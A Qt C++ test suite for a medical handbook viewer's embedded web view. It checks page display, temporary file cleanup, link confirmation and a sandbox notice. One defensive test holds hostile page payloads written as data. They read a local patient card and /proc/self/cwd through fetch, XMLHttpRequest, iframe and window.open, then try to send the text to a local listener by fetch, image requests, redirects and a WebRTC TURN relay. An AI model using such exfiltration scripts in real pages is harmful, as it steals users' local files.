// The handbook window with its web view: a page in the Windows Cyrillic
// code page shows its text and picture, and its temporary file lives only
// until the page has loaded. The view is a document viewer: hostile pages
// read no local file, reach no listener and go nowhere, and still show.
#include "readerfixture.h"
#include "recordingsink.h"

#include "readers/model/handbook.h"
#include "readers/model/readerpack.h"
#include "readers/ui/formmainpelmar.h"

#include "common/model/shellutil.h"
#include "common/web/customizedwebbrowser.h"

#include <QDir>
#include <QElapsedTimer>
#include <QLabel>
#include <QMainWindow>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTreeView>
#include <QUdpSocket>
#include <QWebEngineFindTextResult>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QtTest>

#include <unistd.h>

using namespace Qt::StringLiterals;

class TestHandbookView : public QObject
{
    Q_OBJECT
    QTemporaryDir m_dir;
    // Folder for page files, kept apart from m_dir so the test can check that it ends up empty.
    QTemporaryDir m_pages;

    // Page scripts are off: the test's own look runs in the program's world.
    static QVariant evaluate(QWebEnginePage *page, const QString &script)
    {
        // Stays invalid if the script gives no answer within 20 seconds.
        QVariant result;
        bool done = false;
        // The callback arrives through the event loop, so the wait below keeps events flowing with
        // qWait until it fires.
        page->runJavaScript(script, QWebEngineScript::ApplicationWorld, [&](const QVariant &v) {
            result = v;
            done = true;
        });
        QElapsedTimer timer;
        timer.start();
        while (!done && timer.elapsed() < 20000)
            QTest::qWait(20);
        return result;
    }

    // Counts the matches of text found by the view's own find, frames included. Returns -1 if no
    // answer comes within 20 seconds.
    static int matches(QWebEnginePage *page, const QString &text)
    {
        // -1 marks "no answer yet", because 0 is a real count.
        int found = -1;
        page->findText(text, {}, [&](const QWebEngineFindTextResult &r) { found = r.numberOfMatches(); });
        QElapsedTimer timer;
        timer.start();
        while (found < 0 && timer.elapsed() < 20000)
            QTest::qWait(20);
        // An empty search clears the find highlight left in the page.
        page->findText(QString());
        return found;
    }

    // A patient's card where a page might look for it, and a local listener
    // (TCP and UDP on one port) a page might send it to.
    static constexpr char kSecret[] = "PATIENT-CARD-7731";
    QString m_card;
    QTcpServer m_tcp;
    QUdpSocket m_udp;
    // Counts every TCP connection and UDP datagram that reaches the listener; any hit means a page
    // got something out.
    int m_hits = 0;

private slots:
    void initTestCase()
    {
        QDir(m_dir.path()).mkpath(u"Carts2"_s);
        // The card holds kSecret in INI text. m_dir is also the images folder given to the packer
        // in the archive rows.
        m_card = writeFixture(m_dir, u"Carts2/900000001.ini"_s, QByteArray("[CART]\r\nNAME=") + kSecret + "\r\n");
        // UDP takes a free port first, and TCP then listens on the same number, so one host:port
        // in a page reaches both.
        QVERIFY(m_udp.bind(QHostAddress::LocalHost, 0));
        QVERIFY(m_tcp.listen(QHostAddress::LocalHost, m_udp.localPort()));
        connect(&m_tcp, &QTcpServer::newConnection, this, [this] {
            // Connections are only counted and then dropped.
            while (QTcpSocket *c = m_tcp.nextPendingConnection()) {
                ++m_hits;
                c->deleteLater();
            }
        });
        connect(&m_udp, &QUdpSocket::readyRead, this, [this] {
            while (m_udp.hasPendingDatagrams()) {
                // A null buffer of size 0 discards the datagram.
                m_udp.readDatagram(nullptr, 0);
                ++m_hits;
            }
        });
    }

    void hostilePagesShowAndLeakNothing_data()
    {
        QTest::addColumn<bool>("archive");
        QTest::addColumn<QString>("body");
        const QString card = QUrl::fromLocalFile(m_card).toString();
        const QString listener = u"127.0.0.1:"_s + QString::number(m_udp.localPort());
        // send writes the text into the page, where the visible-text and find checks would see it.
        // It also tries to carry the text to the listener by fetch and by an image request; either
        // would count a hit.
        const QString send = u"function send(t) { document.body.insertAdjacentText('beforeend', t); "
                             "fetch('http://"_s + listener + u"/?' + encodeURIComponent(t), {mode: 'no-cors'}); "
                             "new Image().src = 'http://"_s + listener + u"/i?' + encodeURIComponent(t); }"_s;
        // Reads the card and the listing of the process's working folder.
        QTest::newRow("fetch of a file: URL")
            << true << u"<script>"_s + send + u"fetch('"_s + card + u"').then(r => r.text()).then(send);"
                                                                     "fetch('file:///proc/self/cwd/').then(r => r.text()).then(send);</script>"_s;
        // A synchronous request, so responseText is read at once.
        QTest::newRow("XMLHttpRequest of a file: URL")
            << false << u"<script>"_s + send + u"var x = new XMLHttpRequest(); x.open('GET', '"_s + card
                            + u"', false); x.send(); send(x.responseText);</script>"_s;
        // An iframe's content is seen only by the find check, which covers frames.
        QTest::newRow("iframe of a file: URL") << false << u"<iframe src=\""_s + card + u"\"></iframe>"_s;
        // Reads the new window's text after 500 ms, within the test's 2-second wait.
        QTest::newRow("window.open") << true << u"<script>"_s + send + u"var w = window.open('"_s + card
                                                + u"'); setTimeout(() => send(w.document.body.innerText), 500);</script>"_s;
        // The meta refresh and the script both try to leave the page.
        QTest::newRow("going to a file: URL")
            << false << u"<meta http-equiv=\"refresh\" content=\"0; url="_s + card + u"\"><script>location.href = '"_s
                            + card + u"';</script>"_s;
        // The data page holds kSecret; following it would show the secret and change the url.
        QTest::newRow("going to a data: URL")
            << true << u"<meta http-equiv=\"refresh\" content=\"0; url=data:text/html,"_s + QString::fromLatin1(kSecret)
                           + u"\">"_s;
        // Following this would reach the listener over TCP.
        QTest::newRow("going to an http: URL")
            << false << u"<meta http-equiv=\"refresh\" content=\"0; url=http://"_s + listener + u"/\">"_s;
        // A relay-only ICE policy forces contact with the TURN server at the listener over UDP and
        // TCP, with kSecret as the user name.
        QTest::newRow("WebRTC to a TURN server")
            << true
            << u"<script>var pc = new RTCPeerConnection({iceServers: [{urls: ['turn:"_s + listener
                   + u"?transport=udp', 'turn:"_s + listener + u"?transport=tcp'], username: '"_s
                   + QString::fromLatin1(kSecret) + u"', credential: 'x'}], iceTransportPolicy: 'relay'});"
                     "pc.createDataChannel('d'); pc.createOffer().then(o => pc.setLocalDescription(o));</script>"_s;
    }

    void hostilePagesShowAndLeakNothing()
    {
        // true packs the page with pageToMht; false writes a plain UTF-8 HTML file.
        QFETCH(bool, archive);
        QFETCH(QString, body);
        const QString visible = u"Видимый текст страницы"_s;
        // The visible text comes first, so the page always has something that must still show.
        const QString html = u"<p>"_s + visible + u"</p>"_s + body;
        QString path;
        if (archive) {
            path = writeFixture(m_pages, u"page.mht"_s, ReaderPack::pageToMht(u"Страница"_s, 1, html, m_dir.path()));
        } else {
            path = writeFixture(m_pages, u"page.htm"_s,
                                u"<html><head><meta charset=\"utf-8\"></head><body>"_s.toUtf8() + html.toUtf8()
                                    + "</body></html>");
        }
        RecordingSink sink;
        TCustomizedWebBrowser b;
        b.resize(600, 400);
        b.show();
        QSignalSpy complete(&b, &TCustomizedWebBrowser::documentComplete);
        // Reset for each row so earlier rows cannot count.
        m_hits = 0;
        QVERIFY(b.navigateFile(path));
        QVERIFY(complete.wait(30000));
        // The url after the load; any later move away would change it.
        const QUrl shown = b.url();
        QTest::qWait(2000);  // time for the page to try
        // Taken after the wait, once the page's scripts have had their chance.
        const QString text = b.DocumentTextNow();
        QVERIFY2(text.contains(visible), qPrintable(text));
        QVERIFY2(!text.contains(QLatin1String(kSecret)), qPrintable(text));
        QCOMPARE(matches(b.page(), QString::fromLatin1(kSecret)), 0);  // frames included
        QCOMPARE(m_hits, 0);
        QCOMPARE(b.url(), shown);
        // Even a plain .htm file is served under the view's own archive scheme.
        QCOMPARE(shown.scheme().toLatin1(), TCustomizedWebBrowser::archiveScheme());
        // A blocked attempt shows the user no message.
        QVERIFY(sink.entries.isEmpty());
        // Removed so the next row writes its own file.
        QFile::remove(path);
    }

    // A link to a web site is offered to the desktop's browser; any other
    // link does nothing; a place within the page is gone to.
    void linksGoOnlyWhereAllowed()
    {
        QList<QUrl> opened;
        // Replaced with a recorder that reports success, so no real browser starts. It is reset to
        // nullptr at the end.
        SetDocumentOpener([&](const QUrl &u) {
            opened << u;
            return true;
        });
        // The web link points at the listener, so a request made by the view itself would count a
        // hit.
        const QString web = u"http://127.0.0.1:"_s + QString::number(m_udp.localPort()) + u"/page"_s;
        // Four links: web, the card file, mail, and an anchor whose target sits 3000px down so
        // that jumping to it scrolls.
        const QString page = u"<html><body><p><a id=\"web\" href=\""_s + web + u"\">сайт</a> <a id=\"file\" href=\""_s
                             + QUrl::fromLocalFile(m_card).toString()
                             + u"\">карта</a> <a id=\"mail\" href=\"mailto:a@b.c\">почта</a> "
                               "<a id=\"in\" href=\"#there\">ниже</a></p><p style=\"margin-top: 3000px\" "
                               "id=\"there\">Там</p></body></html>"_s;
        const QString path = writeFixture(m_pages, u"links.htm"_s, page.toUtf8());
        RecordingSink sink;
        TCustomizedWebBrowser b;
        b.resize(600, 400);
        b.show();
        QSignalSpy complete(&b, &TCustomizedWebBrowser::documentComplete);
        QVERIFY(b.navigateFile(path));
        QVERIFY(complete.wait(30000));
        const QUrl shown = b.url();
        // Clicks run as script in the application world, then wait 700 ms for the view to act.
        auto click = [&](const char *id) {
            evaluate(b.page(), u"document.getElementById('"_s + QLatin1String(id) + u"').click()"_s);
            QTest::qWait(700);
        };

        // With No, the view asks with a text naming the link and opens nothing.
        sink.answers = {MB_No};
        click("web");
        QTRY_COMPARE(sink.entries.size(), 1);
        QCOMPARE(sink.entries[0].kind, MsgKind::Confirm);
        QCOMPARE(sink.entries[0].text, u"Открыть ссылку \""_s + web + u"\" в браузере?"_s);
        QVERIFY(opened.isEmpty());
        // With Yes, the link goes to the opener and the view stays where it was.
        sink.answers = {MB_Yes};
        click("web");
        QTRY_COMPARE(opened, QList<QUrl>{QUrl(web)});
        QCOMPARE(b.url(), shown);

        sink.clear();
        // The file and mail links raise no question, open nothing, reach no listener and move
        // nothing.
        click("file");
        click("mail");
        QCOMPARE(b.url(), shown);
        QVERIFY(sink.entries.isEmpty());
        QCOMPARE(opened.size(), 1);
        // m_hits was last reset by the hostile-page rows.
        QCOMPARE(m_hits, 0);

        click("in");
        // The anchor changes only the fragment of the url.
        QTRY_COMPARE(b.url().fragment(), u"there"_s);
        // The scroll position confirms that the view moved to the target.
        QVERIFY(evaluate(b.page(), u"window.scrollY"_s).toInt() > 0);
        SetDocumentOpener(nullptr);
        QFile::remove(path);
    }

    // Without its sandbox (the superuser) the engine still runs: the window
    // says so once.
    void sandboxOffIsSaidOnce()
    {
        // Run as the superuser, the suite must have switched the sandbox off.
        if (::geteuid() == 0)
            QVERIFY(SuiteWebSandboxOff());
        QMainWindow w;
        ShowWebSandboxNotice(&w);
        // A second call must not add a second notice.
        ShowWebSandboxNotice(&w);
        const auto notices = w.findChildren<QLabel *>(u"WebSandboxNotice"_s);
        // One notice when the sandbox is off, none otherwise.
        QCOMPARE(notices.size(), SuiteWebSandboxOff() ? 1 : 0);
        if (!notices.isEmpty())
            QCOMPARE(notices[0]->text(), WebSandboxNoticeText());
    }

    void pageShowsAndItsFileGoes()
    {
        // A picture of our own, taken into the archive by the packer.
        QDir(m_dir.path()).mkpath(QStringLiteral("images"));
        // A 30×20 picture; its width is checked once the page shows.
        QFile svg(m_dir.filePath(QStringLiteral("images/dot.svg")));
        QVERIFY(svg.open(QIODevice::WriteOnly));
        svg.write("<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"30\" height=\"20\"><circle cx=\"10\" cy=\"10\" "
                  "r=\"8\" fill=\"red\"/></svg>");
        svg.close();
        // A chapter page with image 0 and a disease page with image 1, both packed from the images
        // folder.
        const QByteArray chapter = ReaderPack::pageToMht(u"Болезни органов дыхания"_s, 0,
                                                         u"<p>Вводная часть главы.</p>"_s, m_dir.filePath(u"images"_s));
        // The text has ё and an em dash, checked after their round trip through the Windows
        // Cyrillic code page.
        const QByteArray flu = ReaderPack::pageToMht(
            u"Грипп"_s, 1, u"<p id=\"t\">Острое вирусное заболевание — ёж.</p><img id=\"i\" src=\"dot.svg\">"_s,
            m_dir.filePath(u"images"_s));
        QList<TReaderRecord> index{rec(u"0;0;Болезни органов дыхания"_s, 0), rec(u"1;1;Грипп"_s, 0)};
        // Offsets as in handbookFile: the first block follows the index; the second follows the
        // first block's 4-byte length and bytes.
        const qint32 at = qint32(TReaderFileWriter::indexSize(index));
        index[0].field3 = at;
        index[1].field3 = at + 4 + qint32(chapter.size());
        const QString data = writeFixture(m_dir, u"pelmardb.dat"_s,
                                          TReaderFileWriter::indexPart(index)
                                              + TReaderFileWriter::block(qint32(chapter.size()), chapter)
                                              + TReaderFileWriter::block(qint32(flu.size()), flu));

        RecordingSink sink;
        TFormMainPelmar w;
        // Page files go to m_pages so the test can watch them appear and go.
        w.setPageFolder(m_pages.path());
        w.LoadPages(data);
        w.show();
        QVERIFY(QTest::qWaitForWindowExposed(&w));
        QSignalSpy complete(w.browser(), &TCustomizedWebBrowser::documentComplete);
        const TReaderTree &t = w.handbook().tree();
        // The disease is the first child of the first chapter; its page file is the one numbered
        // 1.
        const int fluNode = t.node(t.topLevel()[0]).children[0];
        const QString fluFile = THandbook::pageFileName(m_pages.path(), 1);

        // Cleared so that last() refers to this load.
        complete.clear();
        w.treeView()->setCurrentIndex(t.indexOf(fluNode));
        // The file exists straight after the selection changes, so it is written during the
        // change, before the page loads.
        QVERIFY(QFile::exists(fluFile));  // written for the browser
        // The signal's first argument is the path of the loaded file.
        QTRY_VERIFY_WITH_TIMEOUT(!complete.isEmpty() && complete.last().at(0).toString() == fluFile, 60000);
        QVERIFY(!QFile::exists(fluFile));  // and gone once the page has loaded
        QCOMPARE(evaluate(w.browser()->page(), u"document.getElementById('t').innerText"_s).toString(),
                 u"Острое вирусное заболевание — ёж."_s);
        // A natural width of 30 shows the picture came out of the archive and loaded.
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(w.browser()->page(), u"document.getElementById('i').naturalWidth"_s).toInt(), 30, 20000);

        // Back and forth: the page file is written and removed again each time.
        w.treeView()->setCurrentIndex(t.indexOf(t.topLevel()[0]));
        QTRY_VERIFY_WITH_TIMEOUT(complete.last().at(0).toString() == THandbook::pageFileName(m_pages.path(), 0),
                                 60000);
        w.treeView()->setCurrentIndex(t.indexOf(fluNode));
        QTRY_VERIFY_WITH_TIMEOUT(complete.last().at(0).toString() == fluFile, 60000);
        // After both loads no page file is left behind.
        QVERIFY(QDir(m_pages.path()).entryList(QDir::Files).isEmpty());
        QVERIFY(sink.entries.isEmpty());

        // A folder that cannot take the page: the failure is shown, no page.
        w.setPageFolder(m_pages.filePath(u"missing/folder"_s));
        w.treeView()->setCurrentIndex(t.indexOf(t.topLevel()[0]));
        QCOMPARE(sink.entries.size(), 1);
        // One message, naming the file that could not be written.
        QVERIFY(sink.entries[0].text.contains(u"missing/folder/_pel0.mht"_s));
    }
};

QTEST_MAIN(TestHandbookView)
#include "tst_handbookview.moc"
